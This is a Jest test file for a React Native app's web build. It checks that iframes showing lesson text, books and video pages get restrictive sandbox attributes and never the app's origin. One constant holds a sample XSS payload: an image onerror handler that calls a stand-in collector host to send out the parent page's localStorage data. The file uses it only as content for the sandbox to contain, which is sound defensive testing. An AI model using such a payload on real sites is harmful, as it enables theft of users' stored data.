/*
 * Renders the same lesson views with the web version of AppWebView swapped in, and inspects the
 * iframe elements in the rendered tree. Nothing is loaded or run: the tests judge a frame purely
 * by its attributes. Generated HTML and pages at an address follow different sandbox rules, so
 * each kind has its own table of cases.
 */
import { render, screen } from '@testing-library/react-native';
import type { ReactElement } from 'react';

import { BookDocument } from '@/components/books/book-views';
import { FullScreenVideo } from '@/components/course/full-screen-video';
import { TextPanel } from '@/components/course/text-panel';
import { VideoBlock } from '@/components/course/video-block';
import { AppWebView } from '@/platform/web-view.web';

// The lesson views, as the web build draws them.
jest.mock('@/platform/web-view', () => jest.requireActual('@/platform/web-view.web'));
jest.mock('react-native-safe-area-context', () => ({
  ...jest.requireActual<object>('react-native-safe-area-context'),
  // Fixed zero insets let the full-screen view render without a safe-area provider around it.
  useSafeAreaInsets: () => ({ top: 0, right: 0, bottom: 0, left: 0 }),
}));

type FrameProps = Record<string, unknown>;
type Instance = ReturnType<typeof screen.getByText>;

function frameNodes(): Instance[] {
  // Comparing the type with a string matches the host element itself, not the React components
  // wrapped around it.
  return screen.root.findAll((node: Instance) => node.type === 'iframe');
}

/**
 * Insists on exactly one frame, so a view that drew a second one with other rights could not pass
 * unnoticed.
 */
function onlyFrame(): FrameProps {
  const [first, ...others] = frameNodes();
  expect(first).toBeDefined();
  expect(others).toHaveLength(0);
  return (first?.props ?? {}) as FrameProps;
}

/**
 * The inline handler would need both script rights and the app's origin to read the parent's
 * storage. It is never executed here; it stands for content that the frame has to contain.
 */
const hostile = '<p>Read me</p><img src=x onerror="fetch(\'https://collector.example/?t=\'+parent.localStorage.length)">';
const noop = () => undefined;

describe('generated documents on the web', () => {
  test.each<[string, ReactElement, { sandbox: string; fullScreen: boolean }]>([
    ['a lesson text', <TextPanel key="t" html={hostile} height={300} label="Lesson text" />, { sandbox: '', fullScreen: false }],
    ['a book', <BookDocument key="b" html={hostile} label="Book" />, { sandbox: '', fullScreen: false }],
    [
      'the inline video page',
      <VideoBlock key="v" html="<p>player</p>" tablet={false} failed={false} onFailure={noop} onExpand={noop} />,
      { sandbox: 'allow-scripts', fullScreen: true },
    ],
    [
      'the full-screen video page',
      <FullScreenVideo key="f" html="<p>player</p>" title="Lesson" landscape={false} onClose={noop} />,
      { sandbox: 'allow-scripts', fullScreen: true },
    ],
  ])('%s is framed in its own sandbox, never with the app origin', (_name, element, expected) => {
    render(element);
    const frame = onlyFrame();
    expect(frame.sandbox).toBe(expected.sandbox);
    // A srcDoc frame given allow-same-origin takes the origin of the page around it. Together with
    // allow-scripts, that would let the document reach into the app.
    expect(String(frame.sandbox)).not.toMatch(/allow-same-origin|allow-popups|allow-top-navigation|allow-forms/);
    expect(typeof frame.srcDoc).toBe('string');
    expect(frame.src).toBeUndefined();
    // Comparing with true first makes false and a missing attribute count alike.
    expect(frame.allowFullScreen === true).toBe(expected.fullScreen);
    // The allow attribute must be present exactly when full screen is: a lesson text expects
    // undefined, a video page expects some value.
    expect(frame.allow === undefined).toBe(!expected.fullScreen);
    expect(frame.title).toEqual(expect.any(String));
  });

  test('a change of script rights gives a fresh frame, since a sandbox only applies on load', () => {
    const view = (scripts: boolean) => <AppWebView source={{ html: '<p>x</p>' }} javaScriptEnabled={scripts} />;
    render(view(false));
    const [before] = frameNodes();
    screen.rerender(view(true));
    const [after] = frameNodes();
    expect(after).toBeDefined();
    // A different instance shows that React mounted a new iframe. Updating the old one in place
    // would change the attribute but leave the loaded document under its earlier rights.
    expect(after).not.toBe(before);
    expect(after?.props.sandbox).toBe('allow-scripts');
  });

  test('a scripts setting that is not true counts as off', () => {
    // javaScriptEnabled is left out on purpose, and the cast gets that past the prop types.
    const props = { source: { html: '<p>x</p>' } } as unknown as Parameters<typeof AppWebView>[0];
    render(<AppWebView {...props} />);
    expect(onlyFrame().sandbox).toBe('');
  });

  // Here allow-same-origin keeps the page on its own address's origin, unlike in a srcDoc frame,
  // where it would grant the app's. An undefined sandbox means that the attribute is not set at
  // all.
  test.each<[string, boolean, string | undefined]>([
    ['may run scripts keeps its own origin, unsandboxed', true, undefined],
    ['shown with scripts off keeps its origin and forms, but not its scripts', false, 'allow-same-origin allow-forms'],
  ])('a page at an address that %s', (_name, scripts, sandbox) => {
    render(<AppWebView source={{ uri: 'https://school.example/shop/' }} javaScriptEnabled={scripts} accessibilityLabel="Shop" />);
    const frame = onlyFrame();
    expect(frame.src).toBe('https://school.example/shop/');
    expect(frame.sandbox).toBe(sandbox);
    expect(frame.allowFullScreen).toBe(true);
    expect(frame.title).toBe('Shop');
  });
});
